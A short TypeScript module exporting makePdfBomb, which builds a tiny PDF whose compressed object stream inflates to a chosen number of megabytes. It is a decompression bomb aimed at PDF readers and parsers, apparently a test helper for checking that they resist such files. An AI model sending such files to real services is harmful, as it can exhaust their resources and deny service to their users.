import { createDeflate } from 'node:zlib';

/**
 * A PDF of about 1 KB per MB of what it inflates to: its objects sit in a compressed object stream of
 * zeros, which a PDF reader must inflate to find them.
 */
export async function makePdfBomb(inflatedMb: number): Promise<Buffer> {
  const deflate = createDeflate({ level: 9 });
  const chunks: Buffer[] = [];
  deflate.on('data', (c: Buffer) => chunks.push(c));
  const done = new Promise((resolve) => deflate.on('end', resolve));
  const header = Buffer.from('5 0 ');
  deflate.write(header);
  const zeros = Buffer.alloc(1024 * 1024, 0x20);
  for (let i = 0; i < inflatedMb; i++) {
    if (!deflate.write(zeros)) await new Promise((r) => deflate.once('drain', r));
  }
  deflate.end();
  await done;
  const stream = Buffer.concat(chunks);
  const head = [
    '%PDF-1.5',
    '1 0 obj << /Type /Catalog /Pages 2 0 R >> endobj',
    '2 0 obj << /Type /Pages /Kids [3 0 R] /Count 1 >> endobj',
    '3 0 obj << /Type /Page /Parent 2 0 R /MediaBox [0 0 10 10] >> endobj',
    `4 0 obj << /Type /ObjStm /N 1 /First 4 /Filter /FlateDecode /Length ${stream.length} >> stream`,
    '',
  ].join('\n');
  const tail = '\nendstream endobj\ntrailer << /Root 1 0 R /Size 6 >>\n%%EOF\n';
  return Buffer.concat([Buffer.from(head, 'latin1'), stream, Buffer.from(tail, 'latin1')]);
}
